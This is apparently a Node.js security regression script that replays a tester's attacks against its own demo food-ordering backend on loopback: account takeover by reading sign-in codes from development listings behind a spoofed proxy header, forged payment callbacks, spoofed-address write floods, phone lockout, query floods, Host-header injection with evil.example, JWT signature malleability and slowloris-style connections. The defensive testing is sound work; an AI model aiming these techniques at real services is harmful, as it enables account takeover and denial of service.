// Replays the attacks on the demo backend that a tester found, each against a fresh server it
// starts itself on loopback, and prints what each one gets. Bounded: a few thousand requests
// and a few ten-second load runs in all.
// Usage: node bench/attacks.mjs [dist]
//   ATTACK_SERVER_DIR runs the server of another copy of the tree (an older one, for figures
//   to compare); ATTACK_SECONDS (10) sets the length of each load run.
import { spawnSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { request as httpRequest } from 'node:http';
import { connect } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import autocannon from 'autocannon';
import { distFromArgs, run, startBackend, TEST_CODE } from './lib.mjs';

const SECONDS = Number(process.env.ATTACK_SECONDS ?? 10);
const SERVER_DIR = process.env.ATTACK_SERVER_DIR;
const DEV_KEY = 'attack-dev-key';
// The shipped limits: the backend helper lifts some for benchmarks, an attack meets them.
const SHIPPED = { AUTH_CODES_PER_ADDRESS: '', CODE_REQUESTS_PER_MIN: '', DEV_KEY };

/** A request from a chosen loopback address (127.0.0.0/8 is all this machine's own). */
function send(origin, { method = 'GET', path, body, headers = {}, from = '127.0.0.1' }) {
  const url = new URL(path, origin);
  const payload = body === undefined ? undefined : Buffer.from(JSON.stringify(body));
  return new Promise((resolve, reject) => {
    const req = httpRequest(
      {
        host: url.hostname,
        port: url.port,
        path: url.pathname + url.search,
        method,
        localAddress: from,
        headers: {
          ...(payload ? { 'content-type': 'application/json' } : {}),
          ...headers,
        },
      },
      (res) => {
        const chunks = [];
        res.on('data', (chunk) => chunks.push(chunk));
        res.on('end', () => {
          const text = Buffer.concat(chunks).toString('utf8');
          let json = null;
          try {
            json = JSON.parse(text);
          } catch {
            // not JSON
          }
          resolve({ status: res.statusCode, headers: res.headers, text, json });
        });
      },
    );
    req.on('error', reject);
    if (payload) req.write(payload);
    req.end();
  });
}

const phone = () => `79${String(Math.floor(Math.random() * 1e9)).padStart(9, '0')}`;

async function signIn(origin, number = phone(), from = '127.0.0.1') {
  const session = await send(origin, {
    method: 'POST',
    path: '/api/v1/auth/create-verification-session',
    body: { phone: number },
    from,
  });
  const verificationUuid = session.json?.verificationUuid;
  await send(origin, {
    method: 'POST',
    path: '/api/v1/auth/check',
    body: { verificationUuid, code: TEST_CODE },
    from,
  });
  const done = await send(origin, {
    method: 'POST',
    path: '/api/v1/auth/do',
    body: { verificationUuid },
    from,
  });
  return done.json?.jwt;
}

function load(options) {
  return new Promise((resolve, reject) => {
    autocannon({ timeout: 10, duration: SECONDS, ...options }, (error, result) =>
      error ? reject(error) : resolve(result),
    );
  });
}

function peakMemoryMb(pid) {
  try {
    const match = /VmHWM:\s+(\d+) kB/.exec(readFileSync(`/proc/${pid}/status`, 'utf8'));
    return match ? Math.round(Number(match[1]) / 1024) : null;
  } catch {
    return null;
  }
}

const line = (text) => console.log(`  ${text}`);

async function withBackend(options, body) {
  const backend = await startBackend({ ...options, cwd: SERVER_DIR });
  try {
    return await body(backend);
  } finally {
    await backend.stop();
  }
}

/** 1: the development listings behind a reverse proxy on this machine. */
async function proxiedDevListings(dist) {
  console.log('1. development listings through a reverse proxy on the same host');
  // No interval between a phone's codes: the attack is reading them, not waiting for them.
  await withBackend(
    { dist, env: { ...SHIPPED, AUTH_CODE_INTERVAL_S: '0' } },
    async ({ origin }) => {
      const proxy = { 'x-forwarded-for': '203.0.113.7', 'x-forwarded-proto': 'https' };
      const paths = [
        '/dev/outbox',
        '/dev/orders',
        '/dev/reservations',
        '/dev/reviews',
        '/collector/events',
      ];
      const statuses = [];
      for (const path of paths)
        statuses.push((await send(origin, { path, headers: proxy })).status);
      line(`as a proxied stranger: ${paths.map((p, i) => `${p} ${statuses[i]}`).join(', ')}`);
      const keyed = await send(origin, {
        path: '/dev/outbox',
        headers: { ...proxy, 'x-dev-key': DEV_KEY },
      });
      line(`proxied with the key: /dev/outbox ${keyed.status}`);
      const direct = await send(origin, { path: '/dev/outbox' });
      line(`direct from loopback without the key: /dev/outbox ${direct.status}`);
      const own = await send(origin, { path: '/dev/outbox', headers: { 'x-dev-key': DEV_KEY } });
      line(`direct from loopback with the key (the demo's own use): /dev/outbox ${own.status}`);

      // The takeover: ask a code for the victim, read it from the outbox, check it, sign in.
      const victim = phone();
      await signIn(origin, victim);
      const session = await send(origin, {
        method: 'POST',
        path: '/api/v1/auth/create-verification-session',
        body: { phone: victim },
        from: '127.0.0.9',
      });
      const outbox = await send(origin, { path: '/dev/outbox', headers: proxy });
      const code = Array.isArray(outbox.json)
        ? outbox.json.find((m) => m.phone === victim)?.code
        : undefined;
      let taken = false;
      if (code && session.json?.verificationUuid) {
        const { verificationUuid } = session.json;
        await send(origin, {
          method: 'POST',
          path: '/api/v1/auth/check',
          body: { verificationUuid, code },
        });
        const done = await send(origin, {
          method: 'POST',
          path: '/api/v1/auth/do',
          body: { verificationUuid },
        });
        taken = done.status === 200;
      }
      line(`account takeover in four requests: ${taken ? 'TAKEN' : 'refused (no code readable)'}`);
    },
  );
}

/** A cart as large as the server allows of the first delivering restaurant, ordered. */
async function bigOrder(origin, jwt, headers = {}) {
  const auth = { authorization: `Bearer ${jwt}` };
  const menu = await send(origin, {
    path:
      '/api/v1/restaurants?filters[delivery][$eq]=true&fields[0]=slug' +
      '&populate[categories][populate][products][fields][0]=price',
  });
  const categories = menu.json?.data?.[0]?.attributes.categories?.data ?? [];
  const products = categories.flatMap((category) => category.attributes.products?.data ?? []);
  const cart = await send(origin, {
    method: 'POST',
    path: '/api/v1/carts',
    body: {},
    headers: auth,
  });
  let restaurant = null;
  for (const product of products) {
    const added = await send(origin, {
      method: 'POST',
      path: `/api/v1/carts/${cart.json.uuid}/add`,
      body: { data: { productId: product.id, count: 99 } },
      headers: auth,
    });
    restaurant ??= added.json?.restaurant ?? null;
  }
  return send(origin, {
    method: 'POST',
    path: '/api/v1/orders',
    body: { cartUuid: cart.json.uuid, shippingMethod: 'pickup', restaurant },
    headers: { ...auth, ...headers },
  });
}

/** 2: the payment stand-in with demo mode off. */
async function payWithoutDemo(dist) {
  console.log('2. one POST /pay/<token> with DEMO_MODE=false');
  const env = {
    ...SHIPPED,
    DEMO_MODE: 'false',
    PAYMENT_PROVIDER_URL: 'https://pay.example/checkout',
    PAYMENT_CALLBACK_SECRET: 'attack-provider-secret',
  };
  await withBackend({ dist, env }, async ({ origin }) => {
    const jwt = await signIn(origin);
    const auth = { authorization: `Bearer ${jwt}` };
    const before = (await send(origin, { path: '/api/v1/users/me', headers: auth })).json;
    const order = await bigOrder(origin, jwt);
    const link = order.json?.confirmation?.confirmationUrl ?? '';
    const token = new URL(link).searchParams.get('payment') ?? link.split('/pay/')[1];
    const paid = await send(origin, { method: 'POST', path: `/pay/${token}` });
    const after = (await send(origin, { path: '/api/v1/users/me', headers: auth })).json;
    const orders = (await send(origin, { path: '/api/v1/orders', headers: auth })).json;
    line(
      `order of ${order.json?.data?.attributes?.total_price} ₽: POST /pay → ${paid.status}; ` +
        `paid ${orders?.data?.[0]?.attributes?.paid}; bonuses ${before?.bonusBalance} → ${after?.bonusBalance}`,
    );
    const forged = await send(origin, {
      method: 'POST',
      path: '/api/v1/payments/callback',
      body: {
        payment: token,
        status: 'succeeded',
        amount: order.json?.data?.attributes?.total_price,
      },
      headers: { 'x-payment-signature': 'sha256=00' },
    });
    line(`a callback with a forged signature → ${forged.status}`);
  });
}

/** 3: the browser defences. */
async function headers(dist) {
  console.log('3. browser defences');
  await withBackend({ dist, env: { ...SHIPPED, TRUST_PROXY: '127.0.0.1' } }, async ({ origin }) => {
    const shell = await send(origin, { path: '/' });
    const h = shell.headers;
    line(
      `CSP: ${h['content-security-policy'] ? h['content-security-policy'].slice(0, 110) + '…' : 'none'}`,
    );
    line(
      `nosniff ${h['x-content-type-options'] ?? 'none'}; Referrer-Policy ${h['referrer-policy'] ?? 'none'}; ` +
        `X-Frame-Options ${h['x-frame-options'] ?? 'none'}`,
    );
    const tls = await send(origin, { path: '/', headers: { 'x-forwarded-proto': 'https' } });
    line(`HSTS behind a TLS proxy: ${tls.headers['strict-transport-security'] ?? 'none'}`);
    const jwt = await signIn(origin);
    const me = await send(origin, {
      path: '/api/v1/users/me',
      headers: { authorization: `Bearer ${jwt}` },
    });
    line(`/users/me Cache-Control: ${me.headers['cache-control'] ?? 'none'}`);
  });
}

/** 4: anonymous writes from one address. */
async function anonymousWrites(dist) {
  console.log('4. anonymous writes, 2,000 each from one address');
  await withBackend({ dist, env: { ...SHIPPED, TRUST_PROXY: '127.0.0.1' } }, async ({ origin }) => {
    const tomorrow = new Date(Date.now() + 86_400_000).toISOString().slice(0, 10);
    const kinds = {
      reviews: () => ({
        path: '/api/v1/reviews',
        body: { data: { phone: '+79001234567', description: 'x'.repeat(4990) } },
      }),
      reservations: () => ({
        path: '/api/v1/reservations',
        body: {
          data: {
            restaurant: 1,
            restaurantName: 'Подделка',
            restaurantAddress: 'нигде',
            name: 'Бот',
            phone: '+79001234567',
            visitDate: `${tomorrow} 00:00:00.000`,
            visitTime: '19:00:00',
            people: '2',
          },
        },
      }),
      'analytics events': () => ({
        path: '/collector/events',
        body: { apiKey: 'k', name: 'Flood', attributes: 'x'.repeat(1000) },
      }),
    };
    for (const [name, make] of Object.entries(kinds)) {
      const started = Date.now();
      const counts = {};
      for (let i = 0; i < 2000; i += 50) {
        const batch = await Promise.all(
          Array.from({ length: 50 }, () => send(origin, { method: 'POST', ...make() })),
        );
        for (const { status } of batch) counts[status] = (counts[status] ?? 0) + 1;
      }
      const retry = (await send(origin, { method: 'POST', ...make() })).headers['retry-after'];
      line(
        `${name}: ${counts[200] ?? 0} stored, ${counts[429] ?? 0} refused 429 (Retry-After ${retry ?? '-'}) ` +
          `in ${((Date.now() - started) / 1000).toFixed(1)} s`,
      );
    }
    let spoofed = 0;
    for (let i = 0; i < 200; i++) {
      const { status } = await send(origin, {
        method: 'POST',
        ...kinds.reviews(),
        headers: { 'x-forwarded-for': `198.51.100.${i % 250}, 203.0.113.7` },
      });
      if (status === 200) spoofed++;
    }
    line(
      `reviews through a trusted proxy, each with another address written in front: ${spoofed} of 200 stored`,
    );
    const stored = await send(origin, {
      path: '/dev/reservations',
      headers: { 'x-dev-key': DEV_KEY },
    });
    const first = stored.json?.data?.at(-1);
    line(
      `a reservation claiming "Подделка, нигде" is stored as: ${first?.restaurantName}, ${first?.restaurantAddress}`,
    );
  });
}

/** 5: a stranger locking a phone out of sign-in. */
async function lockout(dist) {
  console.log('5. a stranger locks a phone: four code requests and ten wrong codes');
  // No interval between a phone's codes, so that the stranger spends the owner's budget as fast
  // as the other limits let it; the owner then asks from another address.
  await withBackend(
    { dist, env: { ...SHIPPED, AUTH_CODE_INTERVAL_S: '0' } },
    async ({ origin }) => {
      const victim = phone();
      await signIn(origin, victim, '127.0.0.3');
      const stranger = '127.0.0.2';
      let wrong = 0;
      let refused = 0;
      for (let round = 0; round < 4 && wrong < 10; round++) {
        const session = await send(origin, {
          method: 'POST',
          path: '/api/v1/auth/create-verification-session',
          body: { phone: victim },
          from: stranger,
        });
        if (session.status !== 200) {
          refused++;
          continue;
        }
        for (let i = 0; i < 3 && wrong < 10; i++) {
          const answer = await send(origin, {
            method: 'POST',
            path: '/api/v1/auth/check',
            body: { verificationUuid: session.json.verificationUuid, code: '0000' },
            from: stranger,
          });
          if (answer.status === 200) wrong++;
          else refused++;
          if (answer.json?.attempts === 0) break;
        }
      }
      line(`stranger: ${wrong} wrong codes checked, ${refused} refused`);
      const owner = await send(origin, {
        method: 'POST',
        path: '/api/v1/auth/create-verification-session',
        body: { phone: victim },
        from: '127.0.0.4',
      });
      let signedIn = false;
      if (owner.status === 200) {
        const { verificationUuid } = owner.json;
        const check = await send(origin, {
          method: 'POST',
          path: '/api/v1/auth/check',
          body: { verificationUuid, code: TEST_CODE },
          from: '127.0.0.4',
        });
        const done = await send(origin, {
          method: 'POST',
          path: '/api/v1/auth/do',
          body: { verificationUuid },
          from: '127.0.0.4',
        });
        signedIn = check.json?.status === true && done.status === 200;
      }
      line(
        `owner from another address: code request ${owner.status}` +
          `${owner.headers['retry-after'] ? ` (Retry-After ${owner.headers['retry-after']})` : ''}, ` +
          `signed in: ${signedIn}`,
      );
    },
  );
}

const HOME =
  '/api/v1/restaurants?sort%5B%5D=sort%3Adesc&fields%5B%5D=title&fields%5B%5D=description' +
  '&fields%5B%5D=address&fields%5B%5D=coordinates&populate%5Brestaurant_tags%5D%5Bfields%5D=tag_name' +
  '&populate%5Blogo%5D=*';
let fresh = 0;
const freshQuery = () => `${HOME}&filters%5Btitle%5D%5B%24ne%5D=q${process.pid}x${fresh++}`;

/** p99 of a list of times, in ms. */
const p99 = (times) => times.sort((a, b) => a - b)[Math.floor(times.length * 0.99)] ?? 0;

/**
 * Clients each asking fresh queries one after another for SECONDS, each from its own loopback
 * address, as many machines behind no proxy would.
 */
async function spreadFlood(origin, clients) {
  const until = Date.now() + SECONDS * 1000;
  const times = [];
  const counts = {};
  await Promise.all(
    Array.from({ length: clients }, async (_, i) => {
      const from = `127.0.1.${i + 1}`;
      while (Date.now() < until) {
        const started = Date.now();
        const { status } = await send(origin, {
          path: freshQuery(),
          headers: { 'accept-encoding': 'br, gzip' },
          from,
        });
        times.push(Date.now() - started);
        counts[status] = (counts[status] ?? 0) + 1;
      }
    }),
  );
  return { counts, p99: p99(times) };
}

/** 6: catalogue queries never asked before, and static files. */
async function catalogue(dist) {
  console.log(`6. catalogue queries not seen before, 1,000 restaurants, ${SECONDS} s a run`);
  await withBackend({ dist, restaurants: 1000, env: SHIPPED }, async ({ origin, pid }) => {
    line(`peak memory once started and seeded: ${peakMemoryMb(pid)} MB`);
    const flood = await load({
      url: origin,
      connections: 50,
      headers: { 'accept-encoding': 'br, gzip' },
      requests: [{ setupRequest: (req) => ({ ...req, path: freshQuery() }) }],
    });
    const answered = flood.requests.total - flood.non2xx;
    line(
      `50 clients, fresh queries: ${answered} answered (${(answered / SECONDS).toFixed(1)}/s), ` +
        `${flood.non2xx} refused; p99 ${flood.latency.p99} ms; peak memory ${peakMemoryMb(pid)} MB`,
    );
    const spread = await spreadFlood(origin, 50);
    line(
      `50 clients from 50 addresses, fresh queries: ${spread.counts[200] ?? 0} answered ` +
        `(${((spread.counts[200] ?? 0) / SECONDS).toFixed(1)}/s), ` +
        `${(spread.counts[429] ?? 0) + (spread.counts[503] ?? 0)} asked to wait (429/503); ` +
        `p99 ${spread.p99} ms; peak memory ${peakMemoryMb(pid)} MB`,
    );
    // The flood's backlog drains before the quiet figure is taken.
    for (let i = 0, quick = 0; i < 300 && quick < 5; i++) {
      const started = Date.now();
      await send(origin, { path: '/api/v1/restaurant-tags' });
      quick = Date.now() - started < 50 ? quick + 1 : 0;
    }
    const tags = () =>
      load({
        url: `${origin}/api/v1/restaurant-tags`,
        connections: 10,
        duration: Math.min(SECONDS, 5),
      });
    const quiet = await tags();
    let running = true;
    const oneClient = (async () => {
      let sent = 0;
      while (running) {
        await send(origin, { path: freshQuery(), headers: { 'accept-encoding': 'br' } });
        sent++;
      }
      return sent;
    })();
    const busy = await tags();
    running = false;
    const sent = await oneClient;
    const [crowded] = await Promise.all([tags(), spreadFlood(origin, 50)]);
    line(
      `cached tags route: p99 ${quiet.latency.p99} ms alone, ${busy.latency.p99} ms beside one client ` +
        `asking fresh queries (${sent} sent), ${crowded.latency.p99} ms beside 50 such clients ` +
        `from 50 addresses`,
    );
    const robots = await load({
      url: `${origin}/robots.txt`,
      connections: 50,
      duration: Math.min(SECONDS, 5),
      headers: { 'accept-encoding': 'br, gzip' },
    });
    line(
      `static robots.txt: ${Math.round(robots.requests.average)} req/s, p99 ${robots.latency.p99} ms, ` +
        `encoding ${(await fetch(`${origin}/robots.txt`, { headers: { 'accept-encoding': 'br' } })).headers.get('content-encoding') ?? 'none'}`,
    );
  });
}

/** 7: the smaller points. */
async function smaller(dist) {
  console.log('7. smaller points');
  await withBackend({ dist, env: SHIPPED }, async ({ origin }) => {
    const jwt = await signIn(origin);
    const deep = await send(origin, {
      method: 'POST',
      path: '/api/v1/orders',
      body: JSON.parse(`{"cartUuid":"x","comment":${'{"a":'.repeat(2000)}1${'}'.repeat(2000)}}`),
      headers: { authorization: `Bearer ${jwt}` },
    });
    line(`2,000 levels of JSON to /api/v1/orders → ${deep.status}`);
    const order = await bigOrder(origin, jwt, { host: 'evil.example' });
    line(
      `payment link with Host: evil.example → ${order.json?.confirmation?.confirmationUrl?.replace(/[\w-]{20,}$/, '<token>')}`,
    );
    const signature = jwt.split('.')[2];
    const alphabet = 'ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789-_';
    const base = alphabet.indexOf(signature.at(-1)) & ~3;
    let accepted = 0;
    for (let bits = 0; bits < 4; bits++) {
      const spelling = jwt.slice(0, -1) + alphabet[base + bits];
      const me = await send(origin, {
        path: '/api/v1/users/me',
        headers: { authorization: `Bearer ${spelling}` },
      });
      if (me.status === 200) accepted++;
    }
    line(`spellings of the token's last signature character accepted: ${accepted} of 4`);
  });
  const folder = mkdtempSync(join(tmpdir(), 'attack-start-'));
  try {
    const start = (env) => {
      const result = spawnSync(process.execPath, ['--import', 'tsx', 'server/main.ts'], {
        cwd: SERVER_DIR,
        env: { ...process.env, PORT: '0', LOG_LEVEL: 'silent', ...env },
        encoding: 'utf8',
        timeout: 30_000,
      });
      const lines = result.stderr.trim().split('\n').filter(Boolean);
      return `exit ${result.status}, ${lines.length} line${lines.length === 1 ? '' : 's'}: ${lines[0]?.slice(0, 100) ?? ''}`;
    };
    writeFileSync(join(folder, 'file'), 'x');
    line(`DATA_DIR is a file → ${start({ DATA_DIR: join(folder, 'file') })}`);
    writeFileSync(join(folder, 'jwt-secret'), '');
    line(`an empty jwt-secret → ${start({ DATA_DIR: folder })}`);
  } finally {
    rmSync(folder, { recursive: true, force: true });
  }
}

/** Holds one connection open, sending `first` and then (with `drip`) a byte every 5 s, for `limitS` at most. */
function trickle(origin, first, limitS, drip = true) {
  const url = new URL(origin);
  const started = Date.now();
  return new Promise((resolve) => {
    let answer = '';
    const socket = connect(Number(url.port), url.hostname, () => first && socket.write(first));
    const dripping = setInterval(() => drip && socket.write(' '), 5000);
    const giveUp = setTimeout(() => socket.destroy(), limitS * 1000);
    socket.on('data', (chunk) => (answer += chunk));
    socket.on('error', () => undefined);
    socket.on('close', () => {
      clearInterval(dripping);
      clearTimeout(giveUp);
      const held = ((Date.now() - started) / 1000).toFixed(1);
      resolve(
        answer ? `cut after ${held} s (${answer.split('\r\n')[0]})` : `still held after ${held} s`,
      );
    });
  });
}

/** 8: clients that trickle their requests, as on an open network with nothing in front. */
async function slowClients(dist) {
  console.log('8. connections that send nothing or trickle their request, a byte every 5 s');
  await withBackend({ dist, env: SHIPPED }, async ({ origin }) => {
    const [silent, headers, body] = await Promise.all([
      trickle(origin, '', 45, false),
      trickle(origin, 'GET / HTTP/1.1\r\nHost: x\r\nX-Slow: a', 45),
      trickle(
        origin,
        'POST /api/v1/reviews HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\n' +
          'Content-Length: 60000\r\n\r\n{',
        45,
      ),
    ]);
    line(`sending nothing at all: ${silent}`);
    line(`trickling its headers: ${headers}`);
    line(`trickling a 60 KB body: ${body}`);
  });
}

run(async () => {
  const dist = distFromArgs();
  const only = process.argv.slice(3);
  const attacks = {
    proxiedDevListings,
    payWithoutDemo,
    headers,
    anonymousWrites,
    lockout,
    catalogue,
    smaller,
    slowClients,
  };
  for (const [name, attack] of Object.entries(attacks)) {
    if (only.length === 0 || only.includes(name)) await attack(dist);
  }
});
